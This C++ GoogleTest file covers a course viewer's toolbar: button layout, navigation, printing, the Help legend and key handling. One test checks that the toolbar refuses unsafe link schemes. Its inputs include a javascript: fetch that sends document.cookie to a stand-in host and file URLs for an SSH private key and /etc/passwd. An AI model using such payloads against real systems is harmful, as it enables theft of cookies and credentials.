// The course window's ten buttons, its legend, the print action and its keys.
#include <gtest/gtest.h>

#include "course_window_fixture.h"
#include "platform/ui/input.h"
#include "viewer/frmHist.h"
#include "viewer/frmSearch.h"

namespace viewer::testing {
namespace {

// The fixture starts the course window on "bkf.bk", whose links give the targets "s", "p" and "n"
// for Section, << and >>.
class Toolbar : public CourseWindow {
 protected:
  Toolbar() {
    Page("bkf.bk", {"s", "p", "n"});
    Start();
    // Boxes recorded during the start are dropped, so each test's empty-box checks judge only its
    // own actions.
    tp.Boxes.clear();
  }
  // Returns "" when the fake browser has recorded nothing, so callers never read from an empty
  // vector.
  std::string LastNavigation() {
    return browser().Navigations.empty() ? "" : browser().Navigations.back();
  }
};

// The buttons sit 990 apart starting at 45, so the tenth is at 45 + 9 * 990 = 8955. A width of 975
// leaves a gap of 15. Tab order follows left to right, and AccessKey reports the letter after '&'
// in upper case, as "His&tory" gives 'T'.
TEST_F(Toolbar, TenButtonsInOneRow) {
  struct Case {
    // A pointer to member lets one loop check each button on the live form.
    ui::CommandButton frmBK::*Button;
    int Left;
    const char* Caption;
    char Access;
    int Tab;
  };
  const Case cases[] = {
      {&frmBK::cmdCont, 45, "&Contents", 'C', 1},   {&frmBK::cmdPrint, 1035, "&Print", 'P', 2},
      {&frmBK::cmdSearch, 2025, "&Search", 'S', 3}, {&frmBK::cmdBack, 3015, "&Back", 'B', 4},
      {&frmBK::cmdPrev, 4005, "&<<", '<', 5},       {&frmBK::cmdNext, 4995, "&>>", '>', 6},
      {&frmBK::cmdHist, 5985, "His&tory", 'T', 7},  {&frmBK::cmdCalc, 6975, "C&alc", 'A', 8},
      {&frmBK::cmdHelp, 7965, "&Help", 'H', 9},     {&frmBK::cmdSecn, 8955, "Sectio&n", 'N', 10},
  };
  for (const Case& c : cases) {
    const ui::CommandButton& b = bk().*c.Button;
    SCOPED_TRACE(b.Name());
    EXPECT_EQ(b.Left, c.Left);
    EXPECT_EQ(b.Top, 30);
    EXPECT_EQ(b.Width, 975);
    EXPECT_EQ(b.Height, 280);
    EXPECT_EQ(b.Caption, c.Caption);
    EXPECT_EQ(b.AccessKey(), c.Access);
    EXPECT_EQ(b.TabIndex, c.Tab);
    EXPECT_EQ(b.FontInfo, (ui::Font{"MS Sans Serif", 8.25, true}));
    EXPECT_EQ(b.ToolTipText, "");
    EXPECT_FALSE(b.Default || b.Cancel);
  }
  // The form has neither a default nor a cancel button, so Enter and Escape click nothing.
  EXPECT_EQ(bk().DefaultButton(), nullptr);
  EXPECT_EQ(bk().CancelButton(), nullptr);
  const auto& legend = bk().picHelp;
  EXPECT_EQ((ui::Rect{legend.Left, legend.Top, legend.Width, legend.Height}),
            (ui::Rect{600, 720, 12315, 10425}));
  EXPECT_FALSE(legend.Visible);
}

TEST_F(Toolbar, ContentsAlternatesWithTheCompanionPageOnlyOnTheExactContentsPage) {
  struct Case {
    int Class;
    const char* Current;
    const char* Opens;
  };
  // With ScreenSize 4 the contents page is bkd.bk. So on bkd.bk the button opens bkcrd.bk, and on
  // bkcrd.bk or any other page it opens bkd.bk. The match is exact in case: under 6, "BKF.bk" gets
  // bkf.bk, not its companion. ScreenSize 0, 1 and 8 all lead to bka.bk.
  const Case cases[] = {
      {4, "bkd.bk", "bkcrd.bk"}, {4, "bkcrd.bk", "bkd.bk"},    {4, "bk050002.bk", "bkd.bk"},
      {6, "BKF.bk", "bkf.bk"},   {7, "bkg.bk", "bkcrg.bk"},    {1, "bka.bk", "bkcra.bk"},
      {0, "bka.bk", "bkcra.bk"}, {8, "bk050002.bk", "bka.bk"}, {2, "bka.bk", "bkb.bk"},
  };
  for (const Case& c : cases) {
    // The fields are set directly without a load, so the click goes by ScreenSize and CurPage
    // alone.
    bk().ScreenSize = c.Class;
    bk().CurPage = c.Current;
    ui::input::Click(bk().cmdCont);
    EXPECT_EQ(LastNavigation(), kBase + c.Opens) << c.Class << " on " << c.Current;
  }
}

// The targets are opened verbatim. Nothing is resolved against kBase, and an empty NextURL opens
// nothing and shows no box.
TEST_F(Toolbar, PrevNextAndSectionOpenTheRecordedTargetsUnchanged) {
  bk().PrevURL = "http://x.example/prev";
  bk().NextURL = kBase + "next.bk";
  bk().SecnURL = "relative-looking";
  ui::input::Click(bk().cmdPrev);
  EXPECT_EQ(LastNavigation(), "http://x.example/prev");
  ui::input::Click(bk().cmdNext);
  EXPECT_EQ(LastNavigation(), kBase + "next.bk");
  ui::input::Click(bk().cmdSecn);
  EXPECT_EQ(LastNavigation(), "relative-looking");
  bk().NextURL = "";
  const auto count = browser().Navigations.size();
  ui::input::Click(bk().cmdNext);
  EXPECT_EQ(browser().Navigations.size(), count) << "nothing recorded: nothing opens";
  EXPECT_TRUE(tp.Boxes.empty());
}

// A page's links may name local files, script or another program's scheme; the toolbar opens
// only web addresses. A link of another scheme leaves its button with nothing to open, and only a
// link the page really lacks keeps the target of an earlier page.
TEST_F(Toolbar, PrevNextAndSectionOpenOnlyWebAddressesFromAPage) {
  struct Case {
    std::vector<std::string> Links;  // of the page loaded after "bkf.bk"
    std::vector<std::string> Opens;  // by Section, << and >>, in that order; "" opens nothing
  };
  // These are bkf.bk's own targets, expected wherever the later page lacks a link.
  const std::string s = kBase + "s", p = kBase + "p", n = kBase + "n";
  // Web addresses of either scheme open unchanged, whatever their case. Every other scheme,
  // near-misses included, opens nothing. With fewer than three links, only the missing ones keep
  // the earlier target: one script link blanks Section while << and >> still open p and n.
  const Case cases[] = {
      {{"http://x.example/0", "HTTPS://x.example/1", "http://x.example/2"},
       {"http://x.example/0", "HTTPS://x.example/1", "http://x.example/2"}},
      {{"file:///root/.ssh/id_rsa", "javascript:fetch('//x.example/'+document.cookie)",
        "vandortest:--run"},
       {"", "", ""}},
      {{"FILE:///etc/passwd", "data:text/html,<script>1</script>", "view-source:http://x.example/"},
       {"", "", ""}},
      {{"httpx://x.example/", "mailto:someone@x.example", "about:blank"}, {"", "", ""}},
      {{"javascript:1"}, {"", p, n}},
      {{"http://x.example/0", "vandortest:1"}, {"http://x.example/0", "", n}},
      {{}, {s, p, n}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.Links.empty() ? "no links" : c.Links.front());
    // Loading bkf.bk first in every case resets the targets, so no case inherits the previous
    // one's.
    Load("bkf.bk");  // targets "s", "p", "n" under the content base
    Page("bk050002.bk", c.Links);
    Load("bk050002.bk");
    std::vector<std::string> opened;
    for (ui::CommandButton frmBK::*button : {&frmBK::cmdSecn, &frmBK::cmdPrev, &frmBK::cmdNext}) {
      const auto before = browser().Navigations.size();
      ui::input::Click(bk().*button);
      // Lets whatever is due at the current time run before the count is read.
      tp.Advance(0);
      // Comparing counts, rather than LastNavigation, keeps a navigation left from an earlier
      // click from passing as this one's.
      opened.push_back(browser().Navigations.size() == before ? "" : LastNavigation());
      // A successful click navigates away, so the page is reloaded to restore its targets for the
      // next button.
      Load("bk050002.bk");
    }
    EXPECT_EQ(opened, c.Opens);
    EXPECT_TRUE(tp.Boxes.empty());
  }
  // PageUp and PageDown follow the same targets as << and >>, so a page with only script links
  // leaves them nothing to open.
  Page("bk050003.bk", {"javascript:0", "javascript:1", "javascript:2"});
  Load("bk050003.bk");
  const auto count = browser().Navigations.size();
  ui::input::KeyDown(bk(), ui::key::PageUp, 0);
  ui::input::KeyDown(bk(), ui::key::PageDown, 0);
  EXPECT_EQ(browser().Navigations.size(), count) << "the keys open no script either";
}

TEST_F(Toolbar, BackWithNoEarlierPageLeavesTheFlagForTheNextDispatch) {
  // With no earlier page, Back only sets the flag, and the next load's dispatch clears it.
  ui::input::Click(bk().cmdBack);
  EXPECT_TRUE(bk().BackFlag);
  Load("bkf.bk");
  EXPECT_FALSE(bk().BackFlag);
}

TEST_F(Toolbar, SearchAndHistoryGoByTheirPagesAfterMatchingThePlacement) {
  struct Case {
    ui::CommandButton frmBK::*Button;
    const char* Page;
    std::function<ui::Form&()> Window;
  };
  const Case cases[] = {
      {&frmBK::cmdSearch, "search.bk", []() -> ui::Form& { return TheForm<frmSearch>(); }},
      {&frmBK::cmdHist, "hist.bk", []() -> ui::Form& { return TheForm<frmHist>(); }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.Page);
    // The window is fetched through TheForm when the case runs, so both cases share the loop.
    ui::Form& target = c.Window();
    // Maximized: the target is maximized too, its position untouched.
    target.SetWindowState(ui::WindowState::Normal);
    target.Move(3000, 2000, 9000, 7000);
    std::uint64_t navigatedAt = 0;
    // Without a DocumentComplete handler, the page load set off by the click runs no viewer code.
    browser().DocumentComplete = nullptr;  // keep the dispatch out of this test
    const auto clickedAt = tp.Now();
    const auto before = browser().Navigations.size();
    ui::input::Click(bk().*c.Button);
    // Click returns only after the navigation, so the difference measures the time the handler let
    // pass on the test clock, at least 1000.
    navigatedAt = tp.Now();
    EXPECT_EQ(browser().Navigations.size(), before + 1);
    EXPECT_EQ(LastNavigation(), kBase + c.Page);
    EXPECT_GE(navigatedAt - clickedAt, 1000u);
    // The fixture leaves the course window maximized, so the target follows it, whatever its
    // earlier place.
    EXPECT_EQ(target.State(), ui::WindowState::Maximized);

    // Normal: the target takes the course window's place but not its size.
    bk().SetWindowState(ui::WindowState::Normal);
    bk().Move(1200, 900, 15000, 11000);
    ui::input::Click(bk().*c.Button);
    EXPECT_EQ(target.State(), ui::WindowState::Normal);
    EXPECT_EQ(target.Left, 1200);
    EXPECT_EQ(target.Top, 900);
    EXPECT_NE(target.Width, 15000);
    // Restored so the second case starts maximized as the first did.
    bk().SetWindowState(ui::WindowState::Maximized);
  }
}

TEST_F(Toolbar, CalcStartsTheFirstCalculatorFoundEveryTime) {
  // With no calculator startable the click starts nothing and shows no box.
  ui::input::Click(bk().cmdCalc);
  EXPECT_TRUE(tp.Started.empty()) << "none installed: nothing happens, nothing is said";
  EXPECT_TRUE(tp.Boxes.empty());
  tp.Startable = {"xcalc"};
  ui::input::Click(bk().cmdCalc);
  // Each click searches again rather than reusing an earlier find. Once the second program is also
  // startable, the next two clicks start it and not the first, so the viewer's own order of
  // candidates decides, not the order of Startable.
  tp.Startable = {"xcalc", "gnome-calculator"};
  ui::input::Click(bk().cmdCalc);
  ui::input::Click(bk().cmdCalc);
  ASSERT_EQ(tp.Started.size(), 3u);
  EXPECT_EQ(tp.Started[0].Program, "xcalc");
  EXPECT_EQ(tp.Started[1].Program, "gnome-calculator");
  EXPECT_EQ(tp.Started[2].Program, "gnome-calculator");
  for (const auto& s : tp.Started) EXPECT_EQ(s.Style, platform::WindowStyle::MaximizedFocus);
}

TEST_F(Toolbar, TheLegendIsShownOnlyByHelpAndHiddenByTheOtherButtons) {
  auto& legend = bk().picHelp;
  ui::input::Click(bk().cmdHelp);
  EXPECT_TRUE(legend.Visible);
  ui::input::Click(bk().cmdHelp);
  EXPECT_FALSE(legend.Visible);
  ui::input::Click(bk().cmdHelp);
  // With the legend shown by Help, a click on the legend itself is what hides it.
  ui::input::Click(legend);
  EXPECT_FALSE(legend.Visible) << "a click on the legend hides it";

  // Keeps load handling from running after the navigating buttons, so only the click handlers
  // touch the legend.
  browser().DocumentComplete = nullptr;
  for (auto button : {&frmBK::cmdCont, &frmBK::cmdSearch, &frmBK::cmdBack, &frmBK::cmdPrev,
                      &frmBK::cmdNext, &frmBK::cmdHist, &frmBK::cmdCalc, &frmBK::cmdSecn}) {
    legend.Visible = true;
    ui::input::Click(bk().*button);
    EXPECT_FALSE(legend.Visible) << (bk().*button).Name();
  }
  legend.Visible = true;
  ui::input::Click(bk().cmdPrint);
  EXPECT_TRUE(legend.Visible) << "printing leaves the legend as it was";
}

// With the legend shown, Print sends its picture to the platform printer and opens no dialog.
// Otherwise the browser's print status decides. Status 2 and 3 open the print dialog, and 1 is
// silently ignored. A failed query shows two boxes, and each error is reported as "Print command
// Error: " followed by its text. No case changes the legend.
TEST_F(Toolbar, PrintOutcomes) {
  auto& fake = browser();
  auto& legend = bk().picHelp;
  // The legend gets a picture so the legend case has something to print.
  legend.Picture = ui::Picture{{0xFF, 0xD8}, 820, 692};
  struct Case {
    const char* Name;
    bool LegendShown;
    std::optional<std::uint32_t> Status;
    std::optional<std::string> PrintError, PrinterError;
    int Printed, Dialogs;
    std::vector<std::string> Boxes;
  };
  const Case cases[] = {
      {"legend", true, 2, {}, {}, 1, 0, {}},
      {"legend, printer fails",
       true,
       2,
       {},
       "out of paper",
       0,
       0,
       {"Print command Error: out of paper"}},
      {"page", false, 2, {}, {}, 0, 1, {}},
      {"page, other flags too", false, 3, {}, {}, 0, 1, {}},
      {"page, print disabled", false, 1, {}, {}, 0, 0, {}},
      {"page, query fails",
       false,
       std::nullopt,
       {},
       {},
       0,
       0,
       {"The Print command is currently disabled.",
        "Print command Error: The print status could not be queried."}},
      {"page, print fails", false, 2, "no printer", {}, 0, 1, {"Print command Error: no printer"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.Name);
    // Reset per case, so the counts and prompts belong to this click alone.
    tp.Boxes.clear();
    tp.Printed.clear();
    fake.PrintDialogs = 0;
    legend.Visible = c.LegendShown;
    fake.PrintStatus = c.Status;
    fake.PrintError = c.PrintError;
    tp.PrinterError = c.PrinterError;
    ui::input::Click(bk().cmdPrint);
    EXPECT_EQ(static_cast<int>(tp.Printed.size()), c.Printed);
    EXPECT_EQ(fake.PrintDialogs, c.Dialogs);
    std::vector<std::string> prompts;
    for (const auto& box : tp.Boxes) {
      prompts.push_back(box.Request.Prompt);
      EXPECT_EQ(box.Request.Title, "Vandor");
      EXPECT_EQ(box.Request.Buttons, ui::mb::OKOnly);
    }
    EXPECT_EQ(prompts, c.Boxes);
    EXPECT_EQ(legend.Visible, c.LegendShown);
  }
}

TEST_F(Toolbar, KeysByCodeAndShift) {
  // 81 is the key code of Q. Alt+Q asks to quit, which is tested on its own.
  constexpr int Q = 81, Alt = ui::key::AltMask, Shift = ui::key::ShiftMask,
                Ctrl = ui::key::CtrlMask;
  bk().PrevURL = kBase + "prev.bk";
  bk().NextURL = kBase + "next.bk";
  browser().DocumentComplete = nullptr;
  struct Case {
    int Code, Shift;
    int After;          // the key code the handler leaves
    const char* Opens;  // "" when nothing is opened
  };
  // PageUp and PageDown navigate under any modifier. Comma and Period navigate only with Alt, with
  // Shift and Ctrl allowed too. Handled keys come back as 0, so nothing else acts on them, while
  // all other keys are returned unchanged.
  const Case cases[] = {
      {ui::key::PageUp, 0, 0, "prev.bk"},
      {ui::key::PageDown, 0, 0, "next.bk"},
      {ui::key::PageDown, Shift, 0, "next.bk"},
      {ui::key::PageDown, Ctrl, 0, "next.bk"},
      {ui::key::PageDown, Alt, 0, "next.bk"},
      {ui::key::Comma, Alt, 0, "prev.bk"},
      {ui::key::Period, Alt | Shift | Ctrl, 0, "next.bk"},
      {ui::key::Comma, 0, ui::key::Comma, ""},
      {ui::key::Period, Ctrl, ui::key::Period, ""},
      {Q, 0, Q, ""},
      {ui::key::Shift, Shift, ui::key::Shift, ""},
      {ui::key::Escape, 0, ui::key::Escape, ""},
      {ui::key::Enter, 0, ui::key::Enter, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(::testing::Message() << "key " << c.Code << " shift " << c.Shift);
    bk().picHelp.Visible = true;
    const auto before = browser().Navigations.size();
    int code = c.Code;
    bk().KeyDown(code, c.Shift);
    EXPECT_EQ(code, c.After);
    EXPECT_FALSE(bk().picHelp.Visible) << "every key hides the legend";
    // An empty Opens expects no navigation at all.
    if (*c.Opens) {
      ASSERT_EQ(browser().Navigations.size(), before + 1);
      EXPECT_EQ(LastNavigation(), kBase + c.Opens);
    } else {
      EXPECT_EQ(browser().Navigations.size(), before);
    }
  }
  EXPECT_TRUE(tp.Boxes.empty());
}

TEST_F(Toolbar, AltQAnsweredNoChangesNothingButTheLegend) {
  bk().picHelp.Visible = true;
  // The history is seeded so the test can show a No answer leaves it untouched.
  tp.Files[std::string(kHistoryFile)] = "\"bkf.bk\"\r\n";
  tp.AnswerNextBox(ui::mb::No);
  int code = 81;
  bk().KeyDown(code, ui::key::AltMask);
  // The key is swallowed even though the answer keeps the process running.
  EXPECT_EQ(code, 0);
  ASSERT_EQ(tp.Boxes.size(), 1u);
  EXPECT_EQ(tp.Boxes[0].Request.Prompt, "Do you want to quit?");
  EXPECT_FALSE(bk().picHelp.Visible);
  EXPECT_EQ(History(), "\"bkf.bk\"\r\n");
  EXPECT_FALSE(tp.HasEnded);
}

TEST_F(Toolbar, TheEscCharacterHidesTheLegendAndIsSwallowed) {
  bk().picHelp.Visible = true;
  EXPECT_EQ(ui::input::KeyPress(bk(), 'a'), 'a');
  EXPECT_TRUE(bk().picHelp.Visible);
  // 27 is the Escape character. It hides the legend and comes back as 0, while 'a' passes through
  // and leaves the legend as it was.
  EXPECT_EQ(ui::input::KeyPress(bk(), 27), 0);
  EXPECT_FALSE(bk().picHelp.Visible);
}

}  // namespace
}  // namespace viewer::testing
